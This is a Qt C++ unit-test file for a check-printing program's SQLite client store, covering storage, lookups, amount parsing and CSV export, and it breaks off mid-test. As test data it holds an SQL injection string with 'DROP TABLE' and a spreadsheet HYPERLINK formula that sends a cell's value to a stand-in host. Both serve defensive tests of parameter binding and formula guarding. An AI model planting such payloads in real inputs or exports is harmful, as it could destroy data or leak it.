#include "recordset/clientexport.h"
#include "recordset/clientrecordset.h"
#include "records/defaultpayee.h"
#include "store/clientstore.h"

#include <csignal>
#include <QCryptographicHash>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QSqlRecord>
#include <QTemporaryDir>
#include <QTest>

namespace {
const QString kDataDir = QStringLiteral(CHECKWRIGHT_TEST_DATA "/records");

// A file that cannot be opened gives the same empty array as an empty file.
QByteArray fileBytes(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Replaces whatever the file held; the bytes are flushed when the QFile goes out of scope. A
// failed open marks the running test as failed, but QVERIFY returns from this helper only and the
// caller goes on.
void writeBytes(const QString& path, const QByteArray& bytes)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(bytes);
}

// Makes a database with the sqlite3 tool from a script, as another program would.
bool makeWithSqlite3(const QString& database, const QString& script)
{
    // The script is fed to the tool's standard input. The answer is false if the tool is not
    // installed, takes longer than 30 seconds, crashes or ends with an error code.
    QProcess sqlite;
    sqlite.setStandardInputFile(script);
    sqlite.start(QStringLiteral("sqlite3"), {database});
    return sqlite.waitForFinished(30000) && sqlite.exitStatus() == QProcess::NormalExit &&
           sqlite.exitCode() == 0;
}

// A query through a connection of the test's own, not the store's.
QStringList rawQuery(const QString& database, const QString& sql)
{
    // One string for each row, with the cells joined by a bar, such as "address1|TEXT". A database
    // that does not open or a statement that fails gives an empty list, as does a statement
    // without rows. SQLite creates a missing file on opening, so this can also make a new
    // database.
    QStringList rows;
    {
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("raw"));
        db.setDatabaseName(database);
        if (db.open()) {
            QSqlQuery query(db);
            query.exec(sql);
            while (query.next()) {
                QStringList cells;
                for (int i = 0; i < query.record().count(); ++i)
                    cells.append(query.value(i).toString());
                rows.append(cells.join(QLatin1Char('|')));
            }
        }
    }
    // The database and query objects must be gone before the connection is removed, or Qt warns
    // that it is still in use; that is why they live in the inner block.
    QSqlDatabase::removeDatabase(QStringLiteral("raw"));
    return rows;
}
} // namespace

class TestClientStore : public QObject
{
    Q_OBJECT

private:
    QTemporaryDir m_dir;
    QString path(const QString& name = QStringLiteral("check.mdb")) const { return m_dir.filePath(name); }

private slots:
    // Qt Test runs the slots in the order they are declared. Files such as payto.txt and out.csv
    // are not removed here, so aFileThatIsNotSqliteIsRefusedUntouched, which lists the whole
    // folder, has to stay ahead of the tests that write them.
    void init() { QFile::remove(path()); }

    void newFileGetsTheTableWithTheColumnsInFieldOrder()
    {
        auto store = ClientStore::open(path());
        QVERIFY2(store.ok(), qPrintable(store.error()));
        // Closes the store, so that the query below sees the table as it was left in the file.
        store.value().reset();
        // The rows come in the table's column order, so comparing the lists checks names, types
        // and order at once.
        const QStringList columns =
            rawQuery(path(), QStringLiteral("SELECT name, type FROM pragma_table_info('checkinformation')"));
        QStringList expected;
        for (const QString& name : ClientRecord::columnNames())
            expected.append(name + QStringLiteral("|TEXT"));
        QCOMPARE(columns, expected);
    }

    void recordsGoInAndComeBackExactly()
    {
        auto opened = ClientStore::open(path());
        QVERIFY(opened.ok());
        ClientStore& store = *opened.value();
        ClientRecord record;
        // Each field gets its own number in its text, so two columns mixed up would show. The
        // quotes, semicolon and dashes survive only if values are passed as data and not pasted
        // into the SQL.
        for (const ClientRecord::Field field : ClientRecord::kAllFields)
            record[field] = QStringLiteral("value %1 ' \" ; --").arg(field);
        record[ClientRecord::address1] = QStringLiteral("O'Brien'); DROP TABLE checkinformation; --");
        const auto first = store.insert(record);
        // A record with all fields empty can be stored too, and gets a higher key than the one
        // before it.
        const auto second = store.insert(ClientRecord());
        QVERIFY(first.ok() && second.ok());
        QVERIFY(second.value() > first.value());
        QCOMPARE(store.read(first.value()).value(), record);

        // Only memo2 is named in the change. Comparing the whole record afterwards shows that the
        // other fields kept their values.
        ClientRecord::Changes change{{ClientRecord::memo2, QStringLiteral("changed")}};
        QCOMPARE(store.update(first.value(), change).value(), ClientStore::WriteOutcome::Written);
        record[ClientRecord::memo2] = QStringLiteral("changed");
        QCOMPARE(store.read(first.value()).value(), record);
        QCOMPARE(store.keys().value(), (QList<qint64>{first.value(), second.value()}));

        QCOMPARE(store.remove(first.value()).value(), ClientStore::WriteOutcome::Written);
        // Keys are not positions: the second record keeps its key after the first is gone.
        QCOMPARE(store.keys().value(), QList<qint64>{second.value()});
        // A record another program removed cannot be written or removed again.
        QCOMPARE(store.update(first.value(), change).value(), ClientStore::WriteOutcome::DeletedMeanwhile);
        QCOMPARE(store.remove(first.value()).value(), ClientStore::WriteOutcome::DeletedMeanwhile);
        // Reading a removed key is an error, not an empty record, so callers can tell the two
        // apart.
        QVERIFY(!store.read(first.value()).ok());
    }

    void aDatabaseMadeByAnotherProgramOpensAsItIs()
    {
        QVERIFY(makeWithSqlite3(path(), kDataDir + QStringLiteral("/made_by_sqlite3.sql")));
        auto opened = ClientStore::open(path());
        QVERIFY2(opened.ok(), qPrintable(opened.error()));
        ClientStore& store = *opened.value();
        const auto keys = store.keys().value();
        QCOMPARE(keys.size(), 3);
        const ClientRecord first = store.read(keys.at(0)).value();
        QCOMPARE(first[ClientRecord::address1], QStringLiteral("A. Client"));
        QCOMPARE(first[ClientRecord::amount], QStringLiteral("25"));
        QCOMPARE(first[ClientRecord::checkcoordname], QStringLiteral("FORMAT1"));
        // The third record has nothing in any field and must read as equal to a new ClientRecord.
        QCOMPARE(store.read(keys.at(2)).value(), ClientRecord());
        ClientRecord::Changes change{{ClientRecord::amount, QStringLiteral("30.00")}};
        QCOMPARE(store.update(keys.at(0), change).value(), ClientStore::WriteOutcome::Written);
        QCOMPARE(store.read(keys.at(0)).value()[ClientRecord::amount], QStringLiteral("30.00"));
    }

    // A file made before the mark of the highest key (by an earlier version or another program): a
    // reading store leaves it as it is; the first store that may write gives it the mark, and the file
    // keeps its keys. From then on a removed last client's key goes to no new client, in this session or
    // a later one.
    void aFileMadeWithoutTheKeyMarkGetsItAndKeepsItsKeys()
    {
        const QString script = path(QStringLiteral("older.sql"));
        writeBytes(script, fileBytes(kDataDir + QStringLiteral("/made_by_sqlite3.sql")) +
                               "UPDATE checkinformation SET rowid = rowid * 4;\n");
        QVERIFY(makeWithSqlite3(path(), script));
        QVERIFY(QFile::remove(script));
        const QString markRows = QStringLiteral("SELECT lastkey FROM checkinformation_lastkey");
        const QString markObjects =
            QStringLiteral("SELECT type, name FROM sqlite_master WHERE name LIKE 'checkinformation_lastkey%' "
                           "ORDER BY type");
        {
            ClientStore::Options reading;
            reading.access = ClientStore::Access::ReadOnly;
            auto opened = ClientStore::open(path(), reading);
            QVERIFY2(opened.ok(), qPrintable(opened.error()));
            QCOMPARE(opened.value()->keys().value(), (QList<qint64>{4, 8, 12}));
        }
        QCOMPARE(rawQuery(path(), markObjects), QStringList());
        {
            auto opened = ClientStore::open(path());
            QVERIFY2(opened.ok(), qPrintable(opened.error()));
            ClientStore& store = *opened.value();
            QCOMPARE(store.keys().value(), (QList<qint64>{4, 8, 12}));
            QCOMPARE(store.read(8).value()[ClientRecord::address1], QStringLiteral("Zo\u00eb \u00dcnal"));
            QCOMPARE(store.remove(12).value(), ClientStore::WriteOutcome::Written);
            QCOMPARE(store.insert(ClientRecord()).value(), 13);
            QCOMPARE(store.remove(13).value(), ClientStore::WriteOutcome::Written);
        }
        QCOMPARE(rawQuery(path(), markObjects),
                 (QStringList{QStringLiteral("table|checkinformation_lastkey"),
                              QStringLiteral("trigger|checkinformation_lastkey_delete")}));
        QCOMPARE(rawQuery(path(), markRows), QStringList{QStringLiteral("13")});
        // Another program's removal of the last client is marked too, by the file's own trigger.
        (void)rawQuery(path(),
                       QStringLiteral("INSERT INTO checkinformation (rowid, address1) VALUES (20, 'x')"));
        (void)rawQuery(path(), QStringLiteral("DELETE FROM checkinformation WHERE rowid = 20"));
        QCOMPARE(rawQuery(path(), markRows), QStringList{QStringLiteral("20")});
        auto opened = ClientStore::open(path());
        QVERIFY2(opened.ok(), qPrintable(opened.error()));
        QCOMPARE(opened.value()->keys().value(), (QList<qint64>{4, 8}));
        QCOMPARE(opened.value()->insert(ClientRecord()).value(), 21);
        QCOMPARE(rawQuery(path(), markRows), QStringList{QStringLiteral("20")});
    }

    // A record reads as the texts Qt's SQLite driver gives for its values, whatever another program
    // stored in a column without a type: numbers in Qt's own form, blobs as UTF-8, nothing as empty; and
    // so do the keys.
    void valuesOfEveryKindReadAsQtsDriverGivesThem_data()
    {
        QTest::addColumn<QString>("value"); // an SQL expression
        QTest::newRow("text") << QStringLiteral("'Zoë 𝄞 Street'");
        QTest::newRow("plain ASCII text") << QStringLiteral("'42 Main Street, Springfield'");
        QTest::newRow("text holding a NUL") << QStringLiteral("'A' || char(0) || 'B'");
        QTest::newRow("text of bytes that are not UTF-8") << QStringLiteral("CAST(X'41FF42' AS TEXT)");
        QTest::newRow("empty text") << QStringLiteral("''");
        QTest::newRow("null") << QStringLiteral("NULL");
        QTest::newRow("integer") << QStringLiteral("-9007199254740993");
        QTest::newRow("real") << QStringLiteral("1234.5");
        QTest::newRow("real of many digits") << QStringLiteral("0.1 + 0.2");
        QTest::newRow("large real") << QStringLiteral("1e20");
        QTest::newRow("blob") << QStringLiteral("X'48C3A9'");
    }
    void valuesOfEveryKindReadAsQtsDriverGivesThem()
    {
        QFETCH(QString, value);
        const QTemporaryDir scriptDir;
        const QString script = scriptDir.filePath(QStringLiteral("untyped.sql"));
        writeBytes(script,
                   QStringLiteral("CREATE TABLE checkinformation (%1);\n"
                                  "INSERT INTO checkinformation (address1, amount) VALUES (%2, %2);\n")
                       .arg(ClientRecord::columnNames().join(QStringLiteral(", ")), value)
                       .toUtf8());
        QVERIFY(makeWithSqlite3(path(), script));
        const QStringList byQt = rawQuery(path(), QStringLiteral("SELECT address1 FROM checkinformation"));
        QCOMPARE(byQt.size(), 1);
        auto opened = ClientStore::open(path());
        QVERIFY2(opened, qPrintable(opened.error()));
        const QList<qint64> keys = opened.value()->keys().value();
        QCOMPARE(keys, QList<qint64>{1});
        const ClientRecord read = opened.value()->read(keys.first()).value();
        QCOMPARE(read[ClientRecord::address1], byQt.first());
        QCOMPARE(read[ClientRecord::amount], byQt.first());
        QCOMPARE(read[ClientRecord::memo1], QString());
        // The export reads every record the same way.
        QList<ClientRecord> visited;
        QVERIFY(opened.value()->forEachRecord([&](const ClientRecord& record) {
            visited.append(record);
            return true;
        }));
        QCOMPARE(visited, QList<ClientRecord>{read});
    }

    // A table whose columns have numeric types (made by another program) is read as it is; a change
    // whose text such a column would store as a different number is refused, naming the column, and
    // the record keeps what it held.
    void numericColumnsRefuseChangesTheyWouldAlter_data()
    {
        QTest::addColumn<int>("fieldNumber");
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("refusal"); // empty: stored as written
        // SQLite turns text that looks like a number into one when the column has a numeric type.
        // In an INTEGER column 021000021 would become 21000021 and lose its zero; in the same way
        // REAL makes 1.5 of 1.50, and NUMERIC makes 1000 of 1e3.
        QTest::newRow("leading zero") << int(ClientRecord::transit) << QStringLiteral("021000021")
                                      << QStringLiteral("transit (INTEGER) \"021000021\" as \"21000021\"");
        QTest::newRow("trailing zero") << int(ClientRecord::amount) << QStringLiteral("1.50")
                                       << QStringLiteral("amount (REAL) \"1.50\" as \"1.5\"");
        QTest::newRow("exponent") << int(ClientRecord::checknumber) << QStringLiteral("1e3")
                                  << QStringLiteral("checknumber (NUMERIC) \"1e3\" as \"1000\"");
        // These digits come back from the INTEGER column just as they went in, so nothing is lost
        // and the change is accepted. What counts is the text after the round trip, not the
        // column's type.
        QTest::newRow("digits that stay")
            << int(ClientRecord::transit) << QStringLiteral("121000021") << QString();
        QTest::newRow("cents that stay") << int(ClientRecord::amount) << QStringLiteral("1.25") << QString();
        // Text that is no number stays text in SQLite, even in an INTEGER column.
        QTest::newRow("words") << int(ClientRecord::transit) << QStringLiteral("n/a") << QString();
        QTest::newRow("text column") << int(ClientRecord::account) << QStringLiteral("000123") << QString();
    }
    void numericColumnsRefuseChangesTheyWouldAlter()
    {
        QFETCH(int, fieldNumber);
        const auto field = static_cast<ClientRecord::Field>(fieldNumber);
        QFETCH(QString, text);
        QFETCH(QString, refusal);
        QStringList columns;
        // Three columns get numeric types. VARCHAR(50) counts as text for SQLite, so the rest keep
        // leading zeros, as the account 000123 shows.
        for (const QString& column : ClientRecord::columnNames()) {
            const QString type = column == QLatin1String("transit")       ? QStringLiteral("INTEGER")
                                 : column == QLatin1String("amount")      ? QStringLiteral("REAL")
                                 : column == QLatin1String("checknumber") ? QStringLiteral("NUMERIC")
                                                                          : QStringLiteral("VARCHAR(50)");
            columns.append(column + QLatin1Char(' ') + type);
        }
        // The script gets a folder of its own, so that it is not left lying beside check.mdb,
        // where a later test expects no other file.
        const QTemporaryDir scriptDir;
        const QString script = scriptDir.filePath(QStringLiteral("numeric.sql"));
        writeBytes(script,
                   QStringLiteral("CREATE TABLE checkinformation (%1);\n"
                                  "INSERT INTO checkinformation (address1, transit, amount, checknumber) "
                                  "VALUES ('Old', 123456789, 25, 1001);\n")
                       .arg(columns.join(QStringLiteral(", ")))
                       .toUtf8());
        QVERIFY(makeWithSqlite3(path(), script));
        auto opened = ClientStore::open(path());
        QVERIFY2(opened, qPrintable(opened.error()));
        ClientStore& store = *opened.value();
        const qint64 key = store.keys().value().first();
        const ClientRecord before = store.read(key).value();
        QCOMPARE(before[ClientRecord::transit], QStringLiteral("123456789"));
        // The REAL column holds 25 as a floating-point number, but it has to read as "25", not
        // "25.0".
        QCOMPARE(before[ClientRecord::amount], QStringLiteral("25"));

        // The change also names memo1, which could be stored without trouble. If the other field
        // is refused, memo1 must stay as it was too: a change goes in whole or not at all.
        ClientRecord::Changes change;
        change.insert(field, text);
        change.insert(ClientRecord::memo1, QStringLiteral("changed too"));
        const Result<ClientStore::WriteOutcome> updated = store.update(key, change);
        ClientRecord inserted;
        inserted[field] = text;
        // A new record is held to the same rule as a change, so the same text is tried both ways
        // before the results are compared.
        const Result<qint64> added = store.insert(inserted);
        if (refusal.isEmpty()) {
            QVERIFY2(updated, qPrintable(updated.error()));
            QVERIFY2(added, qPrintable(added.error()));
            QCOMPARE(store.read(key).value()[field], text);
            QCOMPARE(store.read(added.value()).value()[field], text);
        } else {
            QVERIFY(!updated);
            QVERIFY2(updated.error().contains(refusal), qPrintable(updated.error()));
            QVERIFY(!added);
            QVERIFY2(added.error().contains(refusal), qPrintable(added.error()));
            QCOMPARE(store.read(key).value(), before);
            // The refused insert left no row behind; only the record from the script is there.
            QCOMPARE(store.keys().value().size(), 1);
        }
    }

    void aTableWithoutAllColumnsIsRefusedUntouched()
    {
        // Without the SQLite driver the helper below would make no table and the store would fail
        // for quite another reason.
        QVERIFY(QSqlDatabase::isDriverAvailable(QStringLiteral("QSQLITE")));
        // Only two of the columns exist. The error has to name the missing ones, of which address2
        // and checkcoordname are looked for.
        rawQuery(path(), QStringLiteral("CREATE TABLE checkinformation (address1, payee)"));
        const QByteArray before = fileBytes(path());
        const auto opened = ClientStore::open(path());
        QVERIFY(!opened.ok());
        QVERIFY2(opened.error().contains(QStringLiteral("address2")) &&
                     opened.error().contains(QStringLiteral("checkcoordname")),
                 qPrintable(opened.error()));
        // Refusal comes before any write: no column, index or other change has reached the file.
        QCOMPARE(fileBytes(path()), before);
    }

    void aFileThatIsNotSqliteIsRefusedUntouched_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QByteArray jet(4096, '\0');
        // The length is given because the text holds zero bytes and would otherwise end at the
        // first: 4 bytes and the 15 letters and spaces of the name make 19. The rest of the 4096
        // bytes stay zero.
        jet.replace(0, 19, QByteArray("\x00\x01\x00\x00Standard Jet DB", 19));
        QTest::newRow("older database of another kind") << jet;
        QTest::newRow("text file") << QByteArray("address1,address2\nA. Client,1 Main Street\n");
        // A SQLite 3 file begins with "SQLite format 3" and a zero byte, so this one differs in a
        // single character. The length 23 keeps the zero byte and what follows it.
        QTest::newRow("damaged header") << QByteArray("SQLite format 2\0garbage", 23);
        QTest::newRow("shorter than a header") << QByteArray("SQLite");
    }

    void aFileThatIsNotSqliteIsRefusedUntouched()
    {
        QFETCH(QByteArray, bytes);
        writeBytes(path(), bytes);
        // The time is compared as well as the bytes, since writing the same bytes again would not
        // show in the contents.
        const QDateTime modified = QFileInfo(path()).lastModified();
        // Both ways of opening must refuse the file; the read-write one in particular must not set
        // up a table in it.
        for (const auto access : {ClientStore::Access::ReadWrite, ClientStore::Access::ReadOnly}) {
            ClientStore::Options options;
            options.access = access;
            const auto opened = ClientStore::open(path(), options);
            QVERIFY(!opened.ok());
            QVERIFY2(opened.error().contains(QStringLiteral("check.mdb")), qPrintable(opened.error()));
            QVERIFY2(opened.error().contains(QDir::toNativeSeparators(m_dir.path())),
                     qPrintable(opened.error()));
        }
        QCOMPARE(fileBytes(path()), bytes);
        QCOMPARE(QFileInfo(path()).lastModified(), modified);
        // No journal, copy or other helper file may be left beside the database.
        QCOMPARE(QDir(m_dir.path()).entryList(QDir::Files), QStringList{QStringLiteral("check.mdb")});
    }

    void firstLineLookup_data()
    {
        QTest::addColumn<QString>("stored");
        QTest::addColumn<QString>("asked");
        QTest::addColumn<bool>("found");
        // Capitals and surrounding spaces do not count, whether they are in the stored line or in
        // the one asked for.
        QTest::newRow("capitals and spaces")
            << QStringLiteral("A. Client") << QStringLiteral("  A. CLIENT ") << true;
        QTest::newRow("stored with spaces")
            << QStringLiteral("  a. client  ") << QStringLiteral("A. Client") << true;
        // SQLite's built-in lower() changes ASCII letters only and would leave É and é different,
        // so this match needs more than that function.
        QTest::newRow("accented capitals")
            << QStringLiteral("École Zoë") << QStringLiteral("ÉCOLE ZOË") << true;
        // Only spaces are trimmed. The tab belongs to the name, so the two lines differ.
        QTest::newRow("tab is not trimmed")
            << QStringLiteral("A. Client\t") << QStringLiteral("A. Client") << false;
        QTest::newRow("other client") << QStringLiteral("A. Client") << QStringLiteral("B. Client") << false;
        QTest::newRow("quote in the name") << QStringLiteral("O'Brien") << QStringLiteral("o'brien") << true;
    }

    void firstLineLookup()
    {
        QFETCH(QString, stored);
        QFETCH(QString, asked);
        QFETCH(bool, found);
        auto opened = ClientStore::open(path());
        ClientStore& store = *opened.value();
        ClientRecord record;
        record[ClientRecord::address1] = stored;
        QVERIFY(store.insert(record).ok());
        // A second client makes sure that the lookup has to pick the right row, and that the list
        // below has an order to keep.
        record[ClientRecord::address1] = QStringLiteral("Someone Else");
        QVERIFY(store.insert(record).ok());
        QCOMPARE(store.hasClientWithFirstLine(asked).value(), found);
        // The lines come back as stored, with their capitals and spaces: the folding is for
        // comparing only.
        QCOMPARE(store.allFirstAddressLines().value(), (QStringList{stored, QStringLiteral("Someone Else")}));
    }

    void firstLineLookupIsServedByTheIndex()
    {
        // Opening the store creates the table and its index; the reset closes it before the plan
        // is asked for.
        ClientStore::open(path()).value().reset();
        // SQLite uses an index on an expression only if the query contains that same expression.
        // If the index in the store is changed, this text has to follow, or the plan turns into a
        // scan of the table.
        const QStringList plan =
            rawQuery(path(), QStringLiteral("EXPLAIN QUERY PLAN SELECT address1 FROM checkinformation WHERE "
                                            "lower(trim(address1, ' ')) = 'a. client'"));
        QVERIFY2(
            plan.join(QLatin1Char(' ')).contains(QStringLiteral("USING INDEX checkinformation_firstline")),
            qPrintable(plan.join(QLatin1Char('\n'))));
    }

    void storedAmount_data()
    {
        QTest::addColumn<QString>("box");
        QTest::addColumn<QString>("stored");
        // The currency sign and the thousands comma are dropped and two decimals kept.
        QTest::newRow("currency form") << QStringLiteral("$1,234.50") << QStringLiteral("1234.50");
        QTest::newRow("plain number") << QStringLiteral("25") << QStringLiteral("25.00");
        QTest::newRow("cents exact") << QStringLiteral("0.10") << QStringLiteral("0.10");
        // A double has steps of 1/64 at this size, so .07 would become .0625 and print as .06. The
        // amount therefore cannot go through floating point.
        QTest::newRow("large exact") << QStringLiteral("92233720368547.07")
                                     << QStringLiteral("92233720368547.07");
        // An empty box stays empty and does not become 0.00; text that is no number is kept as
        // typed.
        QTest::newRow("empty") << QString() << QString();
        QTest::newRow("not a number") << QStringLiteral("twelve") << QStringLiteral("twelve");
    }

    void storedAmount()
    {
        QFETCH(QString, box);
        QFETCH(QString, stored);
        QCOMPARE(ClientRecordset::storedAmount(box), stored);
    }

    void defaultPayee_data()
    {
        QTest::addColumn<QByteArray>("file");
        QTest::addColumn<QString>("payee");
        // The key may be in any mix of capitals. Spaces on both sides of the value go, and so does
        // the CR of the line end.
        QTest::newRow("key in capitals, spaces around the value")
            << QByteArray("PAYTO=   Acme Supplies Inc.  \r\n") << QStringLiteral("Acme Supplies Inc.");
        // The later line wins over the earlier one.
        QTest::newRow("two payee lines: the second")
            << QByteArray("payto=First\nPayTo=Second\n") << QStringLiteral("Second");
        QTest::newRow("lone CR ends lines")
            << QByteArray("x=1\rpayto=Cr Payee\rother") << QStringLiteral("Cr Payee");
        // The key has to be the first thing on its line.
        QTest::newRow("key after a space is no key") << QByteArray(" payto=Nobody\n") << QString();
        // Trimming takes spaces only: the tab in front stays, the space at the end goes.
        QTest::newRow("tab kept inside") << QByteArray("payto=\tTabbed \n") << QStringLiteral("\tTabbed");
        // The byte E9 is é in Windows-1252, but is not valid UTF-8 on its own.
        QTest::newRow("Windows-1252 bytes") << QByteArray("payto=Caf\xe9\n") << QStringLiteral("Café");
        QTest::newRow("empty value") << QByteArray("payto=\n") << QString();
    }

    void defaultPayee()
    {
        QFETCH(QByteArray, file);
        QFETCH(QString, payee);
        writeBytes(path(QStringLiteral("payto.txt")), file);
        // value_or makes a file without a payee and one with an empty payee look the same here.
        // The missing file has a test of its own that asks has_value.
        QCOMPARE(DefaultPayee::read(path(QStringLiteral("payto.txt"))).value_or(QString()), payee);
    }

    void defaultPayeeMissingFileGivesNothing()
    {
        QVERIFY(!DefaultPayee::read(path(QStringLiteral("no-such-payto.txt"))).has_value());
    }

    void exportOfADatabaseMadeBySqlite3_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<bool>("toFile");
        QTest::newRow("standard output") << QStringList{QStringLiteral("export")} << false;
        QTest::newRow("dash") << QStringList{QStringLiteral("export"), QStringLiteral("--csv"),
                                             QStringLiteral("-")}
                              << false;
        // The relative name is resolved against the working directory, which the test sets to its
        // temporary folder.
        QTest::newRow("file") << QStringList{QStringLiteral("export"), QStringLiteral("--csv"),
                                             QStringLiteral("out.csv")}
                              << true;
    }

    void exportOfADatabaseMadeBySqlite3()
    {
        QFETCH(QStringList, arguments);
        QFETCH(bool, toFile);
        QVERIFY(makeWithSqlite3(path(), kDataDir + QStringLiteral("/made_by_sqlite3.sql")));
        const QByteArray before = fileBytes(path());
        // init leaves this file alone, so one from an earlier row could be taken for the result of
        // this run.
        QFile::remove(path(QStringLiteral("out.csv")));
        QProcess program;
        program.setWorkingDirectory(m_dir.path());
        program.start(QStringLiteral(CHECKWRIGHT_EXECUTABLE),
                      QStringList{QStringLiteral("--data-dir"), m_dir.path()} + arguments);
        QVERIFY(program.waitForFinished(30000));
        QCOMPARE(program.exitCode(), 0);
        const QByteArray csv =
            toFile ? fileBytes(path(QStringLiteral("out.csv"))) : program.readAllStandardOutput();
        // The whole output is compared with a stored file, so the header, the quoting and the line
        // ends count too.
        QCOMPARE(csv, fileBytes(kDataDir + QStringLiteral("/made_by_sqlite3.csv")));
        // Export reads only: the file is byte for byte what it was.
        QCOMPARE(fileBytes(path()), before);
    }

    void exportFailures_data()
    {
        // "sqlite" is not written as bytes: the test takes it as a sign to build the sample
        // database. Other text becomes the file's contents as it stands.
        QTest::addColumn<QByteArray>("database"); // empty: no file
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<int>("exitCode");
        QTest::addColumn<QString>("message");
        QTest::newRow("no database") << QByteArray() << QStringList{QStringLiteral("export")} << 1
                                     << QStringLiteral("There is no client database check.mdb");
        QTest::newRow("not a database")
            << QByteArray("not a database at all") << QStringList{QStringLiteral("export")} << 1
            << QStringLiteral("is not a client database");
        QTest::newRow("unwritable target") << QByteArray("sqlite")
                                           << QStringList{QStringLiteral("export"), QStringLiteral("--csv"),
                                                          QStringLiteral("/no/such/folder/out.csv")}
                                           << 1 << QStringLiteral("Cannot write");
        // Wrong arguments give exit code 2 and the usage text, though the database is good;
        // failures while exporting give 1.
        QTest::newRow("bad arguments")
            << QByteArray("sqlite") << QStringList{QStringLiteral("export"), QStringLiteral("--tsv")} << 2
            << QStringLiteral("Usage:");
        QTest::newRow("file name missing")
            << QByteArray("sqlite")
            << QStringList{QStringLiteral("export"), QStringLiteral("--raw"), QStringLiteral("--csv")} << 2
            << QStringLiteral(
                   "Usage: checkwright [--data-dir DIR] [--database URL] export [--csv FILE] [--raw]");
    }

    void exportFailures()
    {
        QFETCH(QByteArray, database);
        QFETCH(QStringList, arguments);
        QFETCH(int, exitCode);
        QFETCH(QString, message);
        if (database == "sqlite")
            QVERIFY(makeWithSqlite3(path(), kDataDir + QStringLiteral("/made_by_sqlite3.sql")));
        else if (!database.isEmpty())
            writeBytes(path(), database);
        QProcess program;
        program.start(QStringLiteral(CHECKWRIGHT_EXECUTABLE),
                      QStringList{QStringLiteral("--data-dir"), m_dir.path()} + arguments);
        QVERIFY(program.waitForFinished(30000));
        QCOMPARE(program.exitCode(), exitCode);
        const QString errors = QString::fromUtf8(program.readAllStandardError());
        QVERIFY2(errors.contains(message), qPrintable(errors));
        // Nothing may reach standard output on failure, or a caller who redirects it would be left
        // with a partial export.
        QVERIFY(program.readAllStandardOutput().isEmpty());
        // Export must not create the database it did not find.
        if (database.isEmpty())
            QVERIFY(!QFile::exists(path()));
    }

    // A value that a spreadsheet would run as a formula is exported with a leading apostrophe, so that
    // it opens as the text it is; --raw writes every value as stored.
    void exportGuardsFormulaCells_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QByteArray>("guarded");
        QTest::addColumn<QByteArray>("raw");
        // The apostrophe goes inside the quotes, in front of the equals sign. Quotes within the
        // value are doubled, as CSV requires, and the cell is quoted because it holds quotes and a
        // comma.
        QTest::newRow("formula") << QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"click\")")
                                 << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\"")
                                 << QByteArray("\"=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\"");
        QTest::newRow("plus") << QStringLiteral("+1+1") << QByteArray("'+1+1") << QByteArray("+1+1");
        // A negative amount is guarded like a formula, since only the first character is looked
        // at; --raw gives it back unchanged.
        QTest::newRow("minus") << QStringLiteral("-5.00") << QByteArray("'-5.00") << QByteArray("-5.00");
        QTest::newRow("at") << QStringLiteral("@SUM(A1:A9)") << QByteArray("'@SUM(A1:A9)")
                            << QByteArray("@SUM(A1:A9)");
        // A tab in front is guarded as well. Raw, the cell begins with white space and is quoted;
        // guarded, it begins with the apostrophe and needs no quotes.
        QTest::newRow("tab") << QStringLiteral("\t=1") << QByteArray("'\t=1") << QByteArray("\"\t=1\"");
        QTest::newRow("carriage return")
            << QStringLiteral("\r=1") << QByteArray("\"'\r=1\"") << QByteArray("\"\r=1\"");
        QTest::newRow("plain text") << QStringLiteral("Jane = Q") << QByteArray("Jane = Q")
                                    << QByteArray("Jane = Q");
        // A space in front gets quotes but no apostrophe, so both forms are the same.
        QTest::newRow("leading space")
            << QStringLiteral(" =1") << QByteArray("\" =1\"") << QByteArray("\" =1\"");
    }
    void exportGuardsFormulaCells()
    {
        QFETCH(QString, value);
        QFETCH(QByteArray, guarded);
        QFETCH(QByteArray, raw);
        {
            // The inner block closes the store before the program opens the same file.
            auto opened = ClientStore::open(path());
            QVERIFY2(opened, qPrintable(opened.error()));
            ClientRecord record;
            record[ClientRecord::address1] = value;
            record[ClientRecord::account] = value;
            QVERIFY(opened.value()->insert(record));
        }
        // Both forms are exported from the same database, so the apostrophe can come only from the
        // export and not from what was stored.
        for (const bool rawCells : {false, true}) {
            QProcess program;
            QStringList arguments{QStringLiteral("--data-dir"), m_dir.path(), QStringLiteral("export")};
            if (rawCells)
                arguments.append(QStringLiteral("--raw"));
            program.start(QStringLiteral(CHECKWRIGHT_EXECUTABLE), arguments);
            QVERIFY(program.waitForFinished(30000));
            QCOMPARE(program.exitCode(), 0);
            const QByteArray csv = program.readAllStandardOutput();
            // Skips the header by going past the first CRLF. The row itself may contain a CR, so
            // it is not split into lines.
            const QByteArray row = csv.mid(csv.indexOf("\r\n") + 2);
            const QByteArray cell = rawCells ? raw : guarded;
            // The value is in the first column and in the last but one, so one row shows the guard
            // both at its start and near its end.
            QVERIFY2(row.startsWith(cell + ","), row.constData());
            QVERIFY2(row.endsWith("," + cell + ",\r\n"), row.constData()); // the account column too
        }
    }

    // A program killed in the middle of a stream of saves leaves a sound database that holds every
    // save it acknowledged.
    void killDuringSavesLosesNothingAcknowledged()
    {
        // The writer stores a record, changes it in a second write and only then prints its
        // number, so a printed number stands for two finished writes.
        QProcess writer;
        writer.start(QStringLiteral(CHECKWRIGHT_RECORDSWRITER), {QStringLiteral("saves"), path()});
        QVERIFY(writer.waitForStarted());
        qint64 acknowledged = 0;
        // Output arrives in pieces that may end within a number. Only what stands before a line
        // end is read: "12" waits here until the rest of "123\n" has come.
        QByteArray pending;
        while (acknowledged < 300 && writer.state() == QProcess::Running) {
            writer.waitForReadyRead(10000);
            pending += writer.readAllStandardOutput();
            qsizetype end;
            while ((end = pending.indexOf('\n')) >= 0) {
                acknowledged = pending.left(end).toLongLong();
                pending.remove(0, end + 1);
            }
        }
